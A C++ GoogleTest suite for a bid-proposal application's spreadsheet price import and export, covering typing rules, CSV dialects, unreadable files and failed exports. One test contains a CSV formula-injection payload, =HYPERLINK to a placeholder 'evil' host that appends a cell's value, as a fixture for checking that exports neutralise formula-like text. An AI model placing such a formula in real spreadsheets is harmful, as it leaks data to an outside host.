/*
 * Tests importing prices from spreadsheets into a proposal end to end. The fixture loads
 * LinhasExemplo into a TProposta and writes or exports a spreadsheet. It reads that file with
 * LerPlanilha and builds a TImportacaoPrecos over the proposal and the rows read. The import sorts
 * rows into those to change, unchanged, refused with a reason and line, and without a matching
 * item; only Aplicar writes into the proposal. Cases cover a round trip through an external
 * filling script, typing rules, CSV dialects, unreadable files, formula-like texts and exports
 * that fail.
 */
#include "planilha/PacoteXlsx.h"
#include "proposal/PropostaTestSupport.h"
#include "support/Python.h"

#include "Cp1252.h"
#include "Errors.h"
#include "TExportacaoPlanilha.h"
#include "TImportacaoPrecos.h"
#include "TLeitorPlanilha.h"

#include <QDir>
#include <QProcess>

#include <gtest/gtest.h>

#include <cmath>
#include <optional>

namespace {

// Two folders above the fixtures, the folder from which tools/preencher-planilha is found.
const QString kRaiz = QStringLiteral(PROPOSTA_FIXTURES "/../..");
// Six titles in the order of the rows in RegraCase, so each row's fifth field is the price.
const QString kTitulos = QStringLiteral("Lote;Item;Marca;Modelo;Preço unitário;Registro Anvisa");

// What tools/preencher-planilha gives an item: 90% of the maximum, in cents.
double PrecoPreenchido(double maximo)
{
    // Worked values for the example items: 1.20 gives 1.08 and 22.50 gives 20.25. 0.45 gives 40.5
    // cents, which std::round takes away from zero to 0.41.
    return std::round(maximo * 0.9 * 100) / 100;
}

class PlanilhaTest : public testing::Test {
protected:
    void Carregar(const QStringList& linhas = LinhasExemplo())
    {
        ASSERT_TRUE(proposta.LerArquivoProposta(arquivos.Write(QStringLiteral("licitacao.ovl"), linhas)));
    }

    // The CSV's rows, ";" separated, UTF-8 with its mark.
    QString Csv(const QStringList& linhas, const QString& nome = QStringLiteral("planilha.csv"))
    {
        return arquivos.WriteBytes(nome, "\xEF\xBB\xBF" + linhas.join(QStringLiteral("\r\n")).toUtf8() + "\r\n");
    }

    TImportacaoPrecos& Importar(const QString& arquivo)
    {
        // Each call replaces lida and destroys the previous import before building the new one
        // over the proposal and the new rows.
        lida = LerPlanilha(arquivo);
        importacao.emplace(proposta, lida);
        return *importacao;
    }

    void ConferirPreenchidos()
    {
        // The three items of LinhasExemplo with their maximum prices. chave formats lot 1, item 2
        // as 001-002, so the script's brand reads "Marca 001-002" and the price is
        // PrecoPreenchido(0.45), that is 0.41.
        for (const auto& [lote, item, maximo] : {std::tuple{1, 1, 1.20}, {1, 2, 0.45}, {2, 1, 22.50}}) {
            const QString chave = QStringLiteral("%1-%2").arg(lote, 3, 10, QLatin1Char('0')).arg(item, 3, 10, QLatin1Char('0'));
            EXPECT_EQ(ValorDoItem(proposta, lote, item, "MARCA").toString(), QStringLiteral("Marca ") + chave);
            EXPECT_EQ(ValorDoItem(proposta, lote, item, "MODELO").toString(), QStringLiteral("Modelo ") + chave);
            EXPECT_DOUBLE_EQ(ValorDoItem(proposta, lote, item, "PRECOUNITARIO").toDouble(), PrecoPreenchido(maximo));
        }
    }

    BidFiles arquivos;
    TProposta proposta;
    TPlanilhaLida lida;
    std::optional<TImportacaoPrecos> importacao;
};

class PlanilhaIdaEVoltaTest : public PlanilhaTest, public testing::WithParamInterface<const char*> {};

TEST_P(PlanilhaIdaEVoltaTest, ExportedFilledByAScriptAndReadBackGivesThePricesAndTheLotTotal)
{
    // PythonCom gives an interpreter that has the zipfile module, or an empty string, in which
    // case the test is skipped rather than failed.
    const QString python = PythonCom(QStringLiteral("zipfile"));
    if (python.isEmpty())
        GTEST_SKIP() << "python3 is not installed";
    Carregar();
    const QString exportada = arquivos.Path(QStringLiteral("exportada.") + QString::fromLatin1(GetParam()));
    ExportarPlanilha(proposta, exportada);

    // Read back as it left, nothing changes.
    EXPECT_EQ(Importar(exportada).AAlterar(), 0);
    EXPECT_EQ(importacao->Inalterados(), 3);

    const QString preenchida = arquivos.Path(QStringLiteral("preenchida.") + QString::fromLatin1(GetParam()));
    QProcess preencher;
    // The script reads the exported file and writes the filled copy. It gets 60 seconds, and its
    // error output is shown if it exits with a nonzero code.
    preencher.start(python, {kRaiz + QStringLiteral("/tools/preencher-planilha"), exportada, preenchida});
    ASSERT_TRUE(preencher.waitForFinished(60'000));
    ASSERT_EQ(preencher.exitCode(), 0) << preencher.readAllStandardError().toStdString();

    TImportacaoPrecos& precos = Importar(preenchida);
    EXPECT_EQ(precos.AAlterar(), 3);
    EXPECT_TRUE(precos.Recusados().empty());
    EXPECT_TRUE(precos.SemItem().empty());
    // Reading and sorting the rows leaves the proposal untouched until Aplicar.
    EXPECT_FALSE(proposta.Alterada());
    QString totalMostrado;
    // Captures the lot total the proposal reports while Aplicar updates the prices.
    proposta.OnTotalLote = [&](const QString& total) { totalMostrado = total; };
    precos.Aplicar();
    ConferirPreenchidos();
    EXPECT_TRUE(proposta.Alterada());
    // The current lot is the first: 500 x 1,08 + 1000 x 0,41.
    EXPECT_EQ(totalMostrado, QStringLiteral("950,00"));
    // After Aplicar, the product view is filtered to the current lot, the first, which holds two
    // of the three items.
    EXPECT_TRUE(proposta.mdProdutos.Filtered());
    EXPECT_EQ(proposta.mdProdutos.RecordCount(), 2);
}

INSTANTIATE_TEST_SUITE_P(Formatos, PlanilhaIdaEVoltaTest, testing::Values("xlsx", "csv"));

TEST_F(PlanilhaTest, SpreadsheetsSavedByLibreOfficeAreReadWhereverTheColumnsStand)
{
    // Carregar runs for each file, so both imports are compared against a freshly loaded proposal.
    for (const char* nome : {"preenchida.xlsx", "colunas-trocadas.xlsx"}) {
        SCOPED_TRACE(nome);
        Carregar();
        TImportacaoPrecos& precos =
            Importar(QStringLiteral(PROPOSTA_FIXTURES "/planilha/") + QString::fromLatin1(nome));
        EXPECT_EQ(precos.AAlterar(), 3);
        EXPECT_TRUE(precos.Recusados().empty());
        precos.Aplicar();
        ConferirPreenchidos();
    }
}

struct RegraCase {
    const char* nome;
    bool permiteAcimaDoMaximo;
    const char* linha;      // below kTitulos
    // Expected count of items to change, with semItem the expected count of rows that match no
    // item.
    int alterados;
    const char* recusa;     // the reason, when refused
    int semItem;
};

class PlanilhaRegrasTest : public PlanilhaTest, public testing::WithParamInterface<RegraCase> {};

TEST_P(PlanilhaRegrasTest, EachRowMeetsTheRulesOfTyping)
{
    const RegraCase& caso = GetParam();
    QStringList linhas = LinhasExemplo();
    // Column 9 of the proposal's second line set to 1 turns prices above the maximum into a
    // question rather than a refusal. TotalGrandeDemais needs this to reach the total limit.
    if (caso.permiteAcimaDoMaximo)
        linhas[1] = WithColumn(linhas[1], 9, QStringLiteral("1"));
    Carregar(linhas);
    TImportacaoPrecos& precos = Importar(Csv({kTitulos, QString::fromUtf8(caso.linha)}));
    EXPECT_EQ(precos.AAlterar(), caso.alterados);
    EXPECT_EQ(static_cast<int>(precos.SemItem().size()), caso.semItem);
    if (caso.recusa) {
        ASSERT_EQ(precos.Recusados().size(), 1u);
        EXPECT_EQ(precos.Recusados()[0].motivo.toStdString(), caso.recusa);
        EXPECT_EQ(precos.Recusados()[0].linha, 2);
    } else {
        // The streamed reason is evaluated only when the expectation fails, that is, when there is
        // a refusal to show.
        EXPECT_TRUE(precos.Recusados().empty()) << precos.Recusados()[0].motivo.toStdString();
    }
}

// Item 1-1 has a maximum of 1.20 and currently holds Marca A, Modelo 1 and 0,85, so 1,20 is taken,
// 1,21 refused, and the same values change nothing. In TotalGrandeDemais, 100000000000 times the
// quantity of 500 gives 5 × 10^13, past the 10^13 limit. An empty price cell counts as a change,
// and a bar is allowed in Marca but not in Registro Anvisa. Lot 9, item 7 and the Total row go to
// SemItem, not to the refusals.
INSTANTIATE_TEST_SUITE_P(
    Casos, PlanilhaRegrasTest,
    testing::Values(
        RegraCase{"PrecoAcimaDoMaximo", false, "1;1;Marca A;Modelo 1;1,21;", 0,
                  "O Preço Unitário não pode ser maior que o Preço Un.Máx.", 0},
        RegraCase{"PrecoNoMaximo", false, "1;1;Marca A;Modelo 1;1,20;", 1, nullptr, 0},
        RegraCase{"TextoQueNaoENumero", false, "1;1;Marca A;Modelo 1;1,2x;", 0,
                  "O Preço Unitário \"1,2x\" não é um número.", 0},
        RegraCase{"PrecoNegativo", false, "1;1;Marca A;Modelo 1;-1;", 0, "O Preço Unitário não pode ser negativo.", 0},
        RegraCase{"TotalGrandeDemais", true, "1;1;Marca A;Modelo 1;100000000000;", 0,
                  "O Preço Unitário é grande demais: o Preço Total do item não pode chegar a 10.000.000.000.000,00.", 0},
        RegraCase{"LoteDesconhecido", false, "9;1;Marca A;;1;", 0, nullptr, 1},
        RegraCase{"ItemDesconhecido", false, "1;7;Marca A;;1;", 0, nullptr, 1},
        RegraCase{"LoteQueNaoENumero", false, "Total;;;;1;", 0, nullptr, 1},
        RegraCase{"BarraNaMarcaVaiParaOArquivo", false, "1;1;A|B;Modelo 1;0,85;", 1, nullptr, 0},
        RegraCase{"BarraNoRegistro", false, "2;1;Marca B;Modelo 2;18,90;8|1", 0,
                  "O caractere \"|\" não pode ser usado em \"Registro Anvisa\".", 0},
        RegraCase{"QuebraDeLinhaNaMarca", false, "1;1;\"Marca\nA\";Modelo 1;0,85;", 0,
                  "\"Marca\" não pode conter quebras de linha.", 0},
        RegraCase{"ControleNaMarca", false, "1;1;Marca\x01" "A;Modelo 1;0,85;", 0,
                  "\"Marca\" não pode conter caracteres de controle.", 0},
        RegraCase{"TabulacaoNoModelo", false, "1;1;Marca A;Modelo\t1;0,85;", 0,
                  "\"Modelo\" não pode conter caracteres de controle.", 0},
        RegraCase{"ForaDoWindows1252", false, "1;1;Marca A;Modelo → 1;0,85;", 0,
                  "O caractere \"→\" não pode ser usado em \"Modelo\".", 0},
        RegraCase{"MarcaLongaDemais", false,
                  "1;1;AAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAA;;0,85;", 0,
                  "\"Marca\" tem 81 caracteres; cabem 80.", 0},
        RegraCase{"CelulaVaziaApagaOPreco", false, "1;1;Marca A;Modelo 1;;", 1, nullptr, 0},
        RegraCase{"MesmosValores", false, "1;1;Marca A;Modelo 1;0,85;", 0, nullptr, 0}),
    [](const testing::TestParamInfo<RegraCase>& caso) { return std::string(caso.param.nome); });

// "1.500" is one and a half or one thousand five hundred: where the other
// prices have a decimal point, it is asked about rather than guessed.
TEST_F(PlanilhaTest, AThousandsOrDecimalPointAmongDecimalPointsIsRefused)
{
    // 0.85 and 0.40 show a decimal point. 1.500 has three digits after its point, so it could be
    // either, and only that row is refused.
    Carregar();
    TImportacaoPrecos& precos =
        Importar(Csv({kTitulos, QStringLiteral("1;1;;;0.85;"), QStringLiteral("1;2;;;0.40;"), QStringLiteral("2;1;;;1.500;")}));
    EXPECT_EQ(precos.AAlterar(), 2);
    ASSERT_EQ(precos.Recusados().size(), 1u);
    EXPECT_EQ(precos.Recusados()[0].motivo,
              QStringLiteral("O Preço Unitário \"1.500\" é ambíguo (ponto decimal ou de milhar): escreva-o com duas "
                             "casas decimais."));
}

TEST_F(PlanilhaTest, ABooleanIsNoPrice)
{
    Carregar();
    TLivroDeTeste livro;
    // Shared strings 0 to 2 are the titles Lote, Item and the price. The item row's price cell is
    // a boolean true, which the refusal shows as VERDADEIRO.
    livro.compartilhados = Fixo("<si><t>Lote</t></si><si><t>Item</t></si><si><t>Pre\xC3\xA7o unit\xC3\xA1rio</t></si>");
    livro.linhas = Fixo("<row><c t=\"s\"><v>0</v></c><c t=\"s\"><v>1</v></c><c t=\"s\"><v>2</v></c></row>"
                        "<row><c><v>1</v></c><c><v>1</v></c><c t=\"b\"><v>1</v></c></row>");
    const QString arquivo = arquivos.Path(QStringLiteral("logico.xlsx"));
    livro.Gravar(arquivo);
    TImportacaoPrecos& precos = Importar(arquivo);
    EXPECT_EQ(precos.AAlterar(), 0);
    ASSERT_EQ(precos.Recusados().size(), 1u);
    EXPECT_EQ(precos.Recusados()[0].motivo, QStringLiteral("O Preço Unitário \"VERDADEIRO\" não é um número."));
}

// A name the spreadsheet would take for a formula goes out behind an
// apostrophe, and comes back as it was.
TEST_F(PlanilhaTest, TextsThatLookLikeFormulasLeaveTheCsvAsTextAndComeBackUnchanged)
{
    Carregar();
    Importar(Csv({kTitulos, QStringLiteral("1;1;\"=HYPERLINK(\"\"http://evil/\"\"&A1;\"\"clique\"\")\";-5;0,85;@x"),
                  QStringLiteral("1;2;+1;'=2;0,40;-3"), QStringLiteral("2;1;'abc;''=x;1,5;")}))
        .Aplicar();
    const QString arquivo = arquivos.Path(QStringLiteral("itens.csv"));
    ExportarPlanilha(proposta, arquivo);
    const QByteArray csv = BidFiles::Read(arquivo);
    // The export adds one apostrophe to texts starting with =, +, - or @, while '=2, 'abc and ''=x
    // go out as typed. Prices go out quoted with two decimals, 0,85 and 1,50, so a decimal comma
    // cannot split a row.
    for (const char* celula : {";\"'=HYPERLINK(\"\"http://evil/\"\"&A1;\"\"clique\"\")\";'-5;", ";'+1;'=2;", ";'-3;",
                               ";'abc;''=x;", ";\"0,85\";", ";\"1,50\";"})
        EXPECT_TRUE(csv.contains(celula)) << celula << "\n" << csv.toStdString();

    TImportacaoPrecos& precos = Importar(arquivo);
    EXPECT_EQ(precos.AAlterar(), 0);
    EXPECT_EQ(precos.Inalterados(), 3);
    EXPECT_TRUE(precos.Recusados().empty());
}

TEST_F(PlanilhaTest, AnItemNamedTwiceIsTakenFromItsFirstRow)
{
    Carregar();
    TImportacaoPrecos& precos = Importar(Csv({kTitulos, QStringLiteral("1;2;X;;0,40;"), QStringLiteral("1;2;Y;;0,30;")}));
    EXPECT_EQ(precos.AAlterar(), 1);
    ASSERT_EQ(precos.Recusados().size(), 1u);
    EXPECT_EQ(precos.Recusados()[0].motivo, QStringLiteral("O item já está na linha 2 da planilha."));
    EXPECT_EQ(precos.Recusados()[0].linha, 3);
    precos.Aplicar();
    EXPECT_EQ(ValorDoItem(proposta, 1, 2, "MARCA").toString(), QStringLiteral("X"));
}

TEST_F(PlanilhaTest, PricesAboveThePermittedMaximumWaitForOneAnswer)
{
    QStringList linhas = LinhasExemplo();
    // With column 9 set, 1,50 over 1.20 and 0,50 over 0.45 make one question about two items. The
    // 1 for item 2-1, under 22.50, goes in either way. Refusing the question leaves item 1-1 at
    // its 0,85.
    linhas[1] = WithColumn(linhas[1], 9, QStringLiteral("1"));
    for (const bool confirma : {true, false}) {
        SCOPED_TRACE(confirma);
        Carregar(linhas);
        TImportacaoPrecos& precos = Importar(
            Csv({kTitulos, QStringLiteral("1;1;;;1,50;"), QStringLiteral("1;2;;;0,50;"), QStringLiteral("2;1;;;1;")}));
        EXPECT_EQ(precos.AcimaDoMaximo(), 2);
        EXPECT_EQ(precos.PerguntaAcimaDoMaximo(),
                  QStringLiteral("Em 2 item(ns) da planilha o Preço Unitário é maior que o Preço Un.Máx.\n"
                                 "Confirma esses preços?"));
        if (!confirma)
            precos.RecusarAcimaDoMaximo();
        EXPECT_EQ(precos.AAlterar(), confirma ? 3 : 1);
        EXPECT_EQ(precos.Recusados().size(), confirma ? 0u : 2u);
        precos.Aplicar();
        EXPECT_DOUBLE_EQ(ValorDoItem(proposta, 1, 1, "PRECOUNITARIO").toDouble(), confirma ? 1.50 : 0.85);
        EXPECT_DOUBLE_EQ(ValorDoItem(proposta, 2, 1, "PRECOUNITARIO").toDouble(), 1.0);
    }
}

struct DialetoCase {
    const char* nome;
    QByteArray conteudo;
};

class PlanilhaDialetosTest : public PlanilhaTest, public testing::WithParamInterface<DialetoCase> {};

// Whatever Excel or LibreOffice saved: the accents and the price come out
// the same.
TEST_P(PlanilhaDialetosTest, EncodingsSeparatorsAndDecimalMarksAreRecognised)
{
    Carregar();
    TImportacaoPrecos& precos = Importar(arquivos.WriteBytes(QStringLiteral("planilha.csv"), GetParam().conteudo));
    ASSERT_EQ(precos.AAlterar(), 1);
    precos.Aplicar();
    EXPECT_EQ(ValorDoItem(proposta, 2, 1, "MARCA").toString(), QStringLiteral("Ação"));
    EXPECT_DOUBLE_EQ(ValorDoItem(proposta, 2, 1, "PRECOUNITARIO").toDouble(), 21.5);
}

QByteArray Utf16(const QString& texto)
{
    QByteArray bytes("\xFF\xFE");
    // The UTF-16 byte-order mark, then the text's 16-bit units in the host's byte order, two bytes
    // each.
    bytes.append(reinterpret_cast<const char*>(texto.utf16()), texto.size() * 2);
    return bytes;
}

// Every dialect sets item 2-1 to Ação at 21.5. The lot written as 002, an R$ prefix, extra columns
// such as Qtde. and Descrição, and upper-case unaccented titles are all accepted.
INSTANTIATE_TEST_SUITE_P(
    Casos, PlanilhaDialetosTest,
    testing::Values(
        DialetoCase{"Utf8ComMarca", "\xEF\xBB\xBFLote;Item;Marca;Pre\xC3\xA7o unit\xC3\xA1rio\r\n002;001;A\xC3\xA7\xC3\xA3o;21,50\r\n"},
        DialetoCase{"Windows1252", Cp1252::Encode(QStringLiteral("Lote;Item;Marca;Preço unitário;Qtde.\r\n2;1;Ação;R$ 21,50;200,00\r\n"))},
        DialetoCase{"Utf8SemMarcaComTabulacao", "Lote\tItem\tMarca\tPre\xC3\xA7o unit\xC3\xA1rio\n2\t1\tA\xC3\xA7\xC3\xA3o\t21,5\n"},
        DialetoCase{"VirgulaEPontoDecimal",
                    "LOTE,ITEM,MARCA,PRECO UNITARIO,Descri\xC3\xA7\xC3\xA3o\r\n2,1,A\xC3\xA7\xC3\xA3o,21.50,\"Caixa, com \"\"100\"\"\"\r\n"},
        DialetoCase{"Utf16DoExcel", Utf16(QStringLiteral("Lote\tItem\tMarca\tPreço unitário\r\n2\t1\tAção\t21,5\r\n"))}),
    [](const testing::TestParamInfo<DialetoCase>& caso) { return std::string(caso.param.nome); });

struct LeituraCase {
    const char* nome;
    QByteArray conteudo;    // none: a folder
    const char* causa;
};

class PlanilhaIlegivelTest : public PlanilhaTest, public testing::WithParamInterface<LeituraCase> {};

TEST_P(PlanilhaIlegivelTest, WhatCannotBeReadIsToldAndChangesNothing)
{
    Carregar();
    // Given content is written to a file named planilha with no extension, so the kind of file is
    // told from its bytes.
    QString arquivo = arquivos.Path(QStringLiteral("pasta"));
    if (GetParam().conteudo.isNull())
        ASSERT_TRUE(QDir().mkdir(arquivo));
    else
        arquivo = arquivos.WriteBytes(QStringLiteral("planilha"), GetParam().conteudo);
    try {
        LerPlanilha(arquivo);
        FAIL() << "read";
    } catch (const Exception& erro) {
        // The inner arg first fills the cause's own %1, as in the Pasta case. The outer call then
        // sets the path and the cause. A multi-argument arg does not look again at what it
        // inserts, so this order matters.
        EXPECT_EQ(erro.Message(), QStringLiteral("Não foi possível ler a planilha %1.\n%2")
                                      .arg(arquivo, QString::fromUtf8(GetParam().causa).arg(arquivo)));
    }
    EXPECT_FALSE(proposta.Alterada());
}

// SemTitulos and SemColunaAPreencher are plain CSV: the first lacks the Lote and Item titles, and
// the second has them but no column the import fills.
INSTANTIATE_TEST_SUITE_P(
    Casos, PlanilhaIlegivelTest,
    testing::Values(
        LeituraCase{"Pasta", QByteArray(), "Erro ao tentar abrir o arquivo: %1"},
        LeituraCase{"ZipQueNaoEPlanilha", QByteArray("PK\x03\x04", 4) + QByteArray(200, 'x'),
                    "O arquivo não é uma planilha XLSX válida."},
        LeituraCase{"ExcelAntigo", QByteArray("\xD0\xCF\x11\xE0\xA1\xB1\x1A\xE1", 8) + QByteArray(100, '\0'),
                    "Planilhas no formato do Excel 97-2003 (.xls) não são lidas: salve a planilha como .xlsx ou .csv."},
        LeituraCase{"SemTitulos", "1;2;3\r\n", "A planilha não tem a linha de títulos com as colunas \"Lote\" e \"Item\"."},
        LeituraCase{"SemColunaAPreencher", "Lote;Item;Produto\r\n1;1;Caneta\r\n",
                    "A planilha não tem nenhuma das colunas a preencher: \"Marca\", \"Modelo\", \"Preço unitário\", "
                    "\"Registro Anvisa\", \"CNPJ do fabricante\"."}),
    [](const testing::TestParamInfo<LeituraCase>& caso) { return std::string(caso.param.nome); });

// LibreOffice offers comma and tab as separators along with ";": outside
// quotes, no value may hold one, or a name or a decimal comma splits a row.
TEST_F(PlanilhaTest, EveryRowOfTheCsvSplitsIntoItsColumnsWhicheverSeparatorIsTaken)
{
    QStringList linhas = LinhasExemplo();
    // The description of the first item after #BODY gets a comma and a tab, either of which could
    // be taken as a separator.
    linhas[linhas.indexOf(QStringLiteral("#BODY")) + 1].replace(QStringLiteral("CANETA ESFEROGRÁFICA AZUL"),
                                                               QStringLiteral("CANETA, AZUL\tMÉDIA"));
    Carregar(linhas);
    const QString arquivo = arquivos.Path(QStringLiteral("itens.csv"));
    ExportarPlanilha(proposta, arquivo);
    const QByteArray bytes = BidFiles::Read(arquivo);
    ASSERT_TRUE(bytes.startsWith("\xEF\xBB\xBF"));
    const QString csv = QString::fromUtf8(bytes.sliced(3));
    std::vector<int> separadores{0};
    bool citado = false;
    // A quote toggles the quoted state, so a doubled quote inside a field toggles twice and leaves
    // it unchanged. A line feed starts a new count, except the last one, which ends the file.
    for (qsizetype i = 0; i < csv.size(); ++i) {
        const QChar c = csv[i];
        if (c == u'"')
            citado = !citado;
        else if (!citado && (c == u';' || c == u',' || c == u'\t'))
            ++separadores.back();
        else if (!citado && c == u'\n' && i + 1 < csv.size())
            separadores.push_back(0);
    }
    // The title line and three item lines each have 13 separators outside quotes, that is 14
    // columns, whichever character splits them.
    EXPECT_EQ(separadores, std::vector<int>(4, 13));
}

TEST_F(PlanilhaTest, AnExportThatCannotBeWrittenLeavesNoFile)
{
    Carregar();
    // Two paths under a folder that does not exist and one extension that is not exported: each
    // must throw and leave no file.
    for (const char* nome : {"sem-pasta/planilha.xlsx", "sem-pasta/planilha.csv", "planilha.ods"}) {
        SCOPED_TRACE(nome);
        const QString arquivo = arquivos.Path(QString::fromLatin1(nome));
        EXPECT_THROW(ExportarPlanilha(proposta, arquivo), Exception);
        EXPECT_FALSE(QFile::exists(arquivo));
    }
    // Hidden entries included, the folder holds only the proposal file, so no partial or temporary
    // file is left.
    EXPECT_EQ(QDir(arquivos.Folder()).entryList(QDir::NoDotAndDotDot | QDir::AllEntries | QDir::Hidden),
              QStringList{QStringLiteral("licitacao.ovl")});
}

} // namespace
